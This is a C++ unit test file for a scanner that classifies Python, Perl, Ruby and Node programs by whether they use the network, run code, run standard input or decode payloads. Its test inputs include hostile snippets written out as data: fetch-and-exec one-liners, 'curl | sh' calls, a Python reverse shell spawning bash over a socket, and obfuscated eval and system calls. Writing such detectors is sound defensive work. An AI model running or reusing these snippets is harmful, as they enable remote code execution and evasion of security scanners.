#include <gtest/gtest.h>

#include "scan/interpreter.h"

namespace zek {
namespace {

struct Traits {
  bool network, runs, runs_input, decodes;
};

ProgramTraits traits(Traits t) { return {t.network, t.runs, t.runs_input, t.decodes}; }

std::string shown(const ProgramTraits& t) {
  return std::string("network=") + (t.network ? "1" : "0") + " runs=" + (t.runs_code ? "1" : "0") +
         " runs_input=" + (t.runs_standard_input ? "1" : "0") + " decodes=" + (t.decodes ? "1" : "0");
}

struct ProgramCase {
  std::string_view source;
  Traits expected;
};

void expect_programs(Interpreter interpreter, std::span<const ProgramCase> cases) {
  for (const auto& c : cases) {
    const ProgramTraits got = read_program(interpreter, c.source);
    EXPECT_EQ(shown(got), shown(traits(c.expected))) << c.source;
  }
}

TEST(InterpreterNames, KnowsTheInterpretersByTheirLastPart) {
  const std::pair<std::string_view, std::optional<Interpreter>> cases[] = {
      {"python", Interpreter::python},
      {"python3", Interpreter::python},
      {"python3.12", Interpreter::python},
      {"/usr/bin/python3", Interpreter::python},
      {"perl", Interpreter::perl},
      {"perl5.38", Interpreter::perl},
      {"ruby", Interpreter::ruby},
      {"/opt/ruby3.2", Interpreter::ruby},
      {"node", Interpreter::node},
      {"nodejs", Interpreter::node},
      {"pypy3", Interpreter::python},
      {"python3-config", std::nullopt},  // a tool, no interpreter
      {"pythonista", std::nullopt},
      {"perldoc", std::nullopt},
      {"/usr/bin/", std::nullopt},
      {"nodemon", std::nullopt},
      {"npm", std::nullopt},
  };
  for (const auto& [name, expected] : cases) EXPECT_EQ(interpreter_named(name), expected) << name;
}

TEST(PythonPrograms, FoundByTheirModulesAndCalls) {
  const ProgramCase cases[] = {
      // fetched code run, in its usual spellings
      {"import urllib.request; exec(urllib.request.urlopen('http://x/a').read())",
       {true, true, false, false}},
      {"from urllib.request import urlopen as u\nexec(u(U).read())", {true, true, false, false}},
      {"import requests,os\nos.system(requests.get(u).text)", {true, true, false, false}},
      {"import http.client", {true, false, false, false}},
      {"from http import client", {true, false, false, false}},
      {"import socket,subprocess,os;s=socket.socket()", {true, true, false, false}},
      {"import urllib2", {true, false, false, false}},
      {"__import__('urllib.request').urlopen(u)", {true, false, false, false}},
      {"__import__('o'+'s').system('id')", {false, true, false, false}},  // literals joined: os
      {"__import__(name).urlopen(u)", {true, false, false, false}},       // a name made at run time
      {"import importlib; importlib.import_module('socket')", {true, false, false, false}},
      // code in a string the program evaluates is read as code
      {"exec(\"import urllib.request as r; exec(r.urlopen(U).read())\")", {true, true, false, false}},
      {"exec('''from socket import *''')", {true, true, false, false}},
      // code inside an f-string's braces runs
      {"x = f\"{__import__('socket')}\"", {true, false, false, false}},
      // its standard input run as code
      {"import sys; exec(sys.stdin.read())", {false, true, true, false}},
      {"import sys\ncode = sys.stdin.read()\nexec(code)", {false, true, true, false}},
      {"from sys import stdin\neval(stdin.read())", {false, true, true, false}},
      {"exec(open('/dev/stdin').read())", {false, true, true, false}},
      {"exec(input())", {false, true, true, false}},
      {"import os; os.system(input())", {false, true, true, false}},
      // decoded
      {"import base64; exec(base64.b64decode(B))", {false, true, false, true}},
      {"import codecs; exec(codecs.decode(S, 'rot13'))", {false, true, false, true}},
      {"exec(bytes.fromhex('7072696e74'))", {false, true, false, true}},
      {"import zlib; exec(zlib.decompress(d))", {false, true, false, true}},
      {"getattr(__import__('os'), 'system')('id')", {false, true, false, false}},
      {"import subprocess\nsubprocess.run(['make'])", {false, true, false, false}},
      // a reverse shell
      {"import os,pty,socket;s=socket.create_connection((h,9));[os.dup2(s.fileno(),f) for f in (0,1,2)];"
       "pty.spawn('/bin/bash')",
       {true, true, false, false}},
      {"getattr(__builtins__, 'ex' + 'ec')(c)", {false, true, false, false}},
      // names given as text, or as literals joined
      {"__import__('url' + 'lib.request')", {true, false, false, false}},
      {"exec('import ' + 'socket')", {true, true, false, false}},
      {"globals()['__builtins__'].__dict__['ex' 'ec'](c)", {false, true, false, false}},
      {"from os import system as s\ns('id')", {false, true, false, false}},
      {"from subprocess import *", {false, true, false, false}},
      // text made a character at a time, then run
      {"exec(''.join(chr(c) for c in [112, 114]))", {false, true, false, true}},
      {"exec('tni(rp'[::-1])", {false, true, false, true}},
  };
  expect_programs(Interpreter::python, cases);
}

TEST(PythonPrograms, LooksAlikeLeftAlone) {
  const ProgramCase cases[] = {
      // the version out of a JSON answer: reads its input, runs nothing
      {"import json,sys; print(json.load(sys.stdin)[\"version\"])", {false, false, false, false}},
      {"import sys, json; d = json.load(sys.stdin); print(d['tag_name'].lstrip('v'))",
       {false, false, false, false}},
      {"from setuptools import setup; setup()", {false, false, false, false}},
      {"import platform; print(platform.system())", {false, false, false, false}},  // not os.system
      {"model.eval()", {false, false, false, false}},
      {"class M:\n    def eval(self):\n        return 1\nrun(eval=True)",
       {false, false, false, false}},  // a method, not eval
      {"import ast; ast.literal_eval(s)", {false, false, false, false}},
      {"from urllib.parse import quote", {false, false, false, false}},  // no network in parse
      {"from urllib import parse", {false, false, false, false}},
      {"import re; re.compile('x')", {false, false, false, false}},
      {"# import socket, then exec it\nprint('done')", {false, false, false, false}},
      {"print('use urllib.request and exec() to fetch')", {false, false, false, false}},
      {"'''import socket'''\nprint(1)", {false, false, false, false}},      // a docstring
      {"import json; json.loads(s)", {false, false, false, false}},         // not marshal.loads
      {"print(''.join(chr(c) for c in b))", {false, false, false, false}},  // made, but never run
      {"import subprocess as sp, sys\nsp.run(['ls'], stdin=sp.DEVNULL)", {false, true, false, false}},
  };
  expect_programs(Interpreter::python, cases);
}

TEST(PerlPrograms, FoundByTheirModulesAndCalls) {
  const ProgramCase cases[] = {
      {"use LWP::Simple; eval get($u);", {true, true, false, false}},
      {"use HTTP::Tiny; my $r = HTTP::Tiny->new->get($u); eval $r->{content};", {true, true, false, false}},
      {"require IO::Socket::INET; my $s = IO::Socket::INET->new('h:80');", {true, false, false, false}},
      {"LWP::UserAgent->new->get($u)", {true, false, false, false}},
      {"getprint $u", {true, false, false, false}},
      {"socket(S, PF_INET, SOCK_STREAM, 0)", {true, false, false, false}},
      {"system(\"curl $u | sh\")", {false, true, false, false}},
      {"my $x = `id`;", {false, true, false, false}},
      {"my $x = qx{id};", {false, true, false, false}},
      {"open(my $f, \"-|\", \"curl\", $u);", {false, true, false, false}},
      {"open(F, \"curl $u |\");", {false, true, false, false}},
      {"eval \"use LWP::Simple; getprint('$u')\";",
       {true, true, false, false}},  // code in a string eval runs
      {"my $c = join('', <STDIN>); eval $c;", {false, true, true, false}},
      {"eval do { local $/; <STDIN> };", {false, true, true, false}},
      {"while (<>) { eval }", {false, true, true, false}},
      {"use MIME::Base64; eval decode_base64($b);", {false, true, false, true}},
      {"eval pack('H*', $hex);", {false, true, false, true}},
      {"s/x/system('id')/e;", {false, true, false, false}},  // the replacement of /e runs
      {"CORE::system('id');", {false, true, false, false}},
      {"&{\\&{'CORE::GLOBAL::' . 'sys' . 'tem'}}('id');", {false, true, false, false}},
  };
  expect_programs(Interpreter::perl, cases);
}

TEST(PerlPrograms, LooksAlikeLeftAlone) {
  const ProgramCase cases[] = {
      {"eval { die 'x' }; print $@ if $@;",
       {false, false, false, false}},  // a block eval catches, runs no text
      {"# use LWP::Simple; system('x')\nprint 1;", {false, false, false, false}},
      {"print 'use LWP to fetch, system to run';", {false, false, false, false}},
      {"print q{use IO::Socket; system()};", {false, false, false, false}},
      {"print <<EOF;\nuse LWP::Simple;\nsystem('x');\nEOF\nprint 2;", {false, false, false, false}},
      {"=pod\n\nuse LWP::Simple; system\n\n=cut\nprint 1;", {false, false, false, false}},
      {"print 1;\n__END__\nuse LWP::Simple; system('x');", {false, false, false, false}},
      {"s/system/exec/g; print;", {false, false, false, false}},
      {"my @l = split /exec/, $x;", {false, false, false, false}},
      {"open(my $f, '<', 'file.txt');", {false, false, false, false}},
      {"while (<STDIN>) { print if /version/ }", {false, false, false, false}},
      {"print $#ARGV; # system('x')", {false, false, false, false}},  // $# is no comment, what follows is
      {"my $n = unpack('N', $b);", {false, false, false, false}},     // a number, not text decoded
  };
  expect_programs(Interpreter::perl, cases);
}

TEST(RubyPrograms, FoundByTheirModulesAndCalls) {
  const ProgramCase cases[] = {
      {"require 'open-uri'; eval(URI.open(u).read)", {true, true, false, false}},
      {"require \"net/http\"\neval Net::HTTP.get(URI(u))", {true, true, false, false}},
      {"Net::HTTP.get(URI(u))", {true, false, false, false}},
      {"s = TCPSocket.new('h', 80)", {true, false, false, false}},
      {"system \"curl #{u} | sh\"", {false, true, false, false}},
      {"x = `id`", {false, true, false, false}},
      {"x = %x(id)", {false, true, false, false}},
      {"IO.popen('id')", {false, true, false, false}},
      {"open('|id')", {false, true, false, false}},
      {"puts \"#{`id`}\"", {false, true, false, false}},  // code inside an interpolation runs
      {"eval(STDIN.read)", {false, true, true, false}},
      {"eval $stdin.read", {false, true, true, false}},
      {"code = gets\neval code", {false, true, true, false}},
      {"eval \"require 'socket'\"", {true, true, false, false}},
      {"require 'base64'; eval Base64.decode64(b)", {false, true, false, true}},
      {"eval [h].pack('H*')", {false, true, false, true}},
  };
  expect_programs(Interpreter::ruby, cases);
}

TEST(RubyPrograms, LooksAlikeLeftAlone) {
  const ProgramCase cases[] = {
      {"require 'json'; puts JSON.parse(STDIN.read)['version']", {false, false, false, false}},
      {"# require 'open-uri'; system('x')\nputs 1", {false, false, false, false}},
      {"puts 'require net/http and system'", {false, false, false, false}},
      {"=begin\nrequire 'socket'\nsystem('x')\n=end\nputs 1", {false, false, false, false}},
      {"puts <<~EOS\n  system('x')\nEOS", {false, false, false, false}},
      {"require File.expand_path('../lib', __dir__)", {false, false, false, false}},
      {"x.open('file')", {false, false, false, false}},
      {"puts 1\n__END__\nsystem('x')", {false, false, false, false}},
  };
  expect_programs(Interpreter::ruby, cases);
}

TEST(NodePrograms, FoundByTheirModulesAndCalls) {
  const ProgramCase cases[] = {
      {"require('https').get(u, r => { let d=''; r.on('data', c => d += c); r.on('end', () => eval(d)); })",
       {true, true, false, false}},
      {"fetch(u).then(r => r.text()).then(eval)", {true, true, false, false}},
      {"const http = require('node:http');", {true, false, false, false}},
      {"import https from 'https';", {true, false, false, false}},
      {"import { get } from \"node:https\";", {true, false, false, false}},
      {"const m = await import('net');", {true, false, false, false}},
      {"require('child_process').execSync('id')", {false, true, false, false}},
      {"const { exec } = require(\"child_process\"); exec(c);", {false, true, false, false}},
      {"new Function(s)()", {false, true, false, false}},
      {"eval(require('fs').readFileSync(0, 'utf8'))", {false, true, true, false}},
      {"eval(require('fs').readFileSync('/dev/stdin', 'utf8'))", {false, true, true, false}},
      {"process.stdin.on('data', d => eval(d.toString()))", {false, true, true, false}},
      {"eval(Buffer.from(s, 'base64').toString())", {false, true, false, true}},
      {"eval(atob(s))", {false, true, false, true}},
      {"const s = `${require('child_process').execSync('id')}`", {false, true, false, false}},
      {"eval(\"require('https').get(u)\")", {true, true, false, false}},
      {"require('child_' + 'process').execSync('id')", {false, true, false, false}},
      {"process.mainModule.require('https')", {true, false, false, false}},
      {"globalThis['ev' + 'al'](s)", {false, true, false, false}},
      {"process.binding('spawn_sync')", {false, true, false, false}},
  };
  expect_programs(Interpreter::node, cases);
}

TEST(NodePrograms, LooksAlikeLeftAlone) {
  const ProgramCase cases[] = {
      {"console.log(require('./package.json').version)", {false, false, false, false}},
      {"// require('https'); eval(x)\nconsole.log(1)", {false, false, false, false}},
      {"/* fetch(u); eval(x) */ console.log(1)", {false, false, false, false}},
      {"console.log('fetch it with https and eval')", {false, false, false, false}},
      {"const m = /eval\\(x\\)/.exec(s);", {false, false, false, false}},  // a regular expression's exec
      {"git.fetch(); obj.eval(x);", {false, false, false, false}},         // methods of their own
      {"const p = require(path.join(__dirname, 'lib'));", {false, false, false, false}},
      {"#!/usr/bin/env node\nconsole.log(1)", {false, false, false, false}},
      {"let d = JSON.parse(require('fs').readFileSync(0)); console.log(d.v)", {false, false, false, false}},
  };
  expect_programs(Interpreter::node, cases);
}

struct FlowCase {
  Interpreter interpreter;
  std::string_view source;
  bool runs_fetched;
  bool runs_decoded;
};

TEST(InterpreterPrograms, WhatRunsIsFollowedFromTheFetchOrTheDecoder) {
  const FlowCase cases[] = {
      // fetched, then run: in one statement, or through the names set
      {Interpreter::python, "import urllib.request; exec(urllib.request.urlopen(u).read())", true, false},
      {Interpreter::python, "import urllib.request as r\ncode = r.urlopen(u).read()\nexec(code)", true,
       false},
      {Interpreter::python, "from requests import get\nt = get(u).text\nimport os\nos.system(t)", true,
       false},
      {Interpreter::perl, "use LWP::Simple; my $c = get($u); eval $c;", true, false},
      {Interpreter::perl, "use LWP::UserAgent; my $ua = LWP::UserAgent->new; my $r = $ua->get($u); eval $r;",
       true, false},
      {Interpreter::ruby, "require 'open-uri'\nbody = open(u).read\neval body", true, false},
      {Interpreter::ruby, "require 'net/http'\neval Net::HTTP.get(URI(u))", true, false},
      {Interpreter::node, "require('https').get(u, r => { let d = ''; r.on('data', c => d += c); eval(d) })",
       true, false},
      {Interpreter::node, "fetch(u).then(r => r.text()).then(t => eval(t))", true, false},
      // decoded, then run
      {Interpreter::python, "import base64\nc = base64.b64decode(s)\nexec(c)", false, true},
      {Interpreter::perl, "use MIME::Base64; eval decode_base64($b);", false, true},
      {Interpreter::ruby, "require 'base64'\neval Base64.decode64(b)", false, true},
      {Interpreter::node, "eval(atob(s))", false, true},
      {Interpreter::python, "exec(''.join(chr(c) for c in b))", false, true},
      // left alone: a download and a command that do not meet
      {Interpreter::python,
       "import urllib.request, subprocess\nurllib.request.urlretrieve(u, 'x.tar')\n"
       "subprocess.run(['tar', 'xf', 'x.tar'])",
       false, false},
      {Interpreter::python,
       "import json, urllib.request\nv = json.load(urllib.request.urlopen(u))['v']\nprint(v)", false, false},
      {Interpreter::python, "import base64, subprocess\nicon = base64.b64decode(s)\nsubprocess.run(['make'])",
       false, false},
      {Interpreter::node,
       "const https = require('https');\nconst { execSync } = require('child_process');\n"
       "execSync('make');",
       false, false},
  };
  for (const auto& c : cases) {
    const ProgramTraits traits = read_program(c.interpreter, c.source);
    EXPECT_EQ(traits.runs_fetched, c.runs_fetched) << c.source;
    EXPECT_EQ(traits.runs_decoded, c.runs_decoded) << c.source;
  }
}

TEST(InterpreterPrograms, AnUnclosedLiteralOrOddBytesNeverFail) {
  // Whatever the bytes, the reading ends and gives an answer.
  const std::string_view sources[] = {"'",
                                      "\"\"\"",
                                      "f'{",
                                      "s{",
                                      "<<EOF",
                                      "/",
                                      "`",
                                      "%x(",
                                      "q",
                                      "=begin",
                                      std::string_view("\0exec(x)", 8),
                                      "\\",
                                      "#{",
                                      "${",
                                      "#!",
                                      "#!/usr/bin/env python3",
                                      "#!/bin/x"};
  for (const auto interpreter :
       {Interpreter::python, Interpreter::perl, Interpreter::ruby, Interpreter::node}) {
    for (const auto source : sources) (void)read_program(interpreter, source);
  }
  // The first line's "#!" is skipped, and what follows it read.
  EXPECT_TRUE(read_program(Interpreter::python, "#!/usr/bin/python3\nimport socket").network);
  // An unclosed string keeps what follows it as text, but nothing before.
  EXPECT_TRUE(read_program(Interpreter::python, "import socket; x = '").network);
}

struct OriginCase {
  Interpreter interpreter;
  std::vector<std::string> arguments;
  ProgramFrom from;
  std::string text;
  std::vector<std::string> program_arguments;
};

TEST(ProgramOrigins, ReadFromTheInterpretersArguments) {
  const OriginCase cases[] = {
      {Interpreter::python, {"-c", "print(1)", "a"}, ProgramFrom::argument, "print(1)", {"a"}},
      {Interpreter::python, {"-Bc", "x"}, ProgramFrom::argument, "x", {}},
      {Interpreter::python, {"-cx"}, ProgramFrom::argument, "x", {}},
      {Interpreter::python, {"-W", "ignore", "-c", "x"}, ProgramFrom::argument, "x", {}},
      {Interpreter::python, {"-m", "build", "--wheel"}, ProgramFrom::module, "build", {"--wheel"}},
      {Interpreter::python, {"-mbase64", "-d"}, ProgramFrom::module, "base64", {"-d"}},
      {Interpreter::python,
       {"setup.py", "install", "--root=x"},
       ProgramFrom::script,
       "setup.py",
       {"install", "--root=x"}},
      {Interpreter::python, {"-u", "-", "a"}, ProgramFrom::standard_input, "", {"a"}},
      {Interpreter::python, {}, ProgramFrom::standard_input, "", {}},
      {Interpreter::python, {"-I"}, ProgramFrom::standard_input, "", {}},
      {Interpreter::python, {"--version"}, ProgramFrom::nothing, "", {}},
      {Interpreter::python, {"-V"}, ProgramFrom::nothing, "", {}},
      {Interpreter::python, {"--", "-x.py"}, ProgramFrom::script, "-x.py", {}},
      {Interpreter::python,
       {"-c", "x", "-c", "y"},
       ProgramFrom::argument,
       "x",
       {"-c", "y"}},  // the rest is argv
      {Interpreter::perl, {"-e", "a", "-e", "b", "f"}, ProgramFrom::argument, "a\nb", {"f"}},
      {Interpreter::perl,
       {"-MLWP::Simple", "-e", "getprint $u"},
       ProgramFrom::argument,
       "use LWP::Simple;\ngetprint $u",
       {}},
      {Interpreter::perl,
       {"-M", "HTTP::Tiny=x", "-le", "x"},
       ProgramFrom::argument,
       "use HTTP::Tiny;\nx",
       {}},
      {Interpreter::perl,
       {"-pi.bak", "-e", "s/a/b/", "f"},
       ProgramFrom::argument,
       "$_ = <STDIN>;\ns/a/b/",
       {"f"}},
      {Interpreter::perl, {"-I", "lib", "script.pl", "-e"}, ProgramFrom::script, "script.pl", {"-e"}},
      {Interpreter::perl, {"-w"}, ProgramFrom::standard_input, "", {}},
      {Interpreter::perl, {"-v"}, ProgramFrom::nothing, "", {}},
      {Interpreter::ruby, {"-rnet/http", "-e", "x"}, ProgramFrom::argument, "require 'net/http'\nx", {}},
      {Interpreter::ruby, {"-r", "json", "tool.rb"}, ProgramFrom::script, "tool.rb", {}},
      {Interpreter::ruby, {"/dev/stdin"}, ProgramFrom::standard_input, "", {}},
      {Interpreter::python, {"/dev/fd/0", "a"}, ProgramFrom::standard_input, "", {"a"}},
      {Interpreter::node, {"-e", "x", "a"}, ProgramFrom::argument, "x", {"a"}},
      {Interpreter::node, {"--eval=x"}, ProgramFrom::argument, "x", {}},
      {Interpreter::node, {"-p", "1+1"}, ProgramFrom::argument, "1+1", {}},
      {Interpreter::node, {"-pe", "process.version"}, ProgramFrom::argument, "process.version", {}},
      {Interpreter::node,
       {"--require", "https", "-e", "x"},
       ProgramFrom::argument,
       "require('https');\nx",
       {}},
      {Interpreter::node, {"--max-old-space-size=4096", "build.js"}, ProgramFrom::script, "build.js", {}},
      {Interpreter::node, {"-"}, ProgramFrom::standard_input, "", {}},
      {Interpreter::node, {"-v"}, ProgramFrom::nothing, "", {}},
  };
  for (const auto& c : cases) {
    const ProgramOrigin origin = program_origin(c.interpreter, c.arguments);
    const std::string where = testing::PrintToString(c.arguments);
    EXPECT_EQ(origin.from, c.from) << where;
    EXPECT_EQ(origin.text, c.text) << where;
    EXPECT_EQ(origin.program_arguments, c.program_arguments) << where;
  }
}

TEST(ProgramOrigins, TheCommandLineAloneTellsSomeTraits) {
  const std::pair<std::vector<std::string>, Traits> python[] = {
      {{"-m", "base64", "-d"}, {false, false, false, true}},
      {{"-m", "base64"}, {false, false, false, false}},  // encodes
      {{"-c", "import sys; exec(sys.stdin.read())"}, {false, true, true, false}},
      {{"-c", "import json,sys; print(json.load(sys.stdin)['version'])"}, {false, false, false, false}},
      {{"-m", "build", "--wheel", "--no-isolation"}, {false, false, false, false}},
      {{"setup.py", "install"}, {false, false, false, false}},  // a script: its text is read elsewhere
  };
  for (const auto& [arguments, expected] : python) {
    EXPECT_EQ(shown(command_traits(Interpreter::python, arguments)), shown(traits(expected)))
        << testing::PrintToString(arguments);
  }
  EXPECT_TRUE(
      command_traits(Interpreter::perl, std::vector<std::string>{"-MLWP::Simple", "script.pl"}).network);
  EXPECT_TRUE(command_traits(Interpreter::perl, std::vector<std::string>{"-ne", "eval"}).runs_standard_input);
  EXPECT_TRUE(
      command_traits(Interpreter::ruby, std::vector<std::string>{"-ne", "eval $_"}).runs_standard_input);
  EXPECT_FALSE(command_traits(Interpreter::perl, std::vector<std::string>{"-ne", "print if /x/"}).runs_code);
  EXPECT_TRUE(command_traits(Interpreter::node, std::vector<std::string>{"-r", "https", "x.js"}).network);
}

}  // namespace
}  // namespace zek
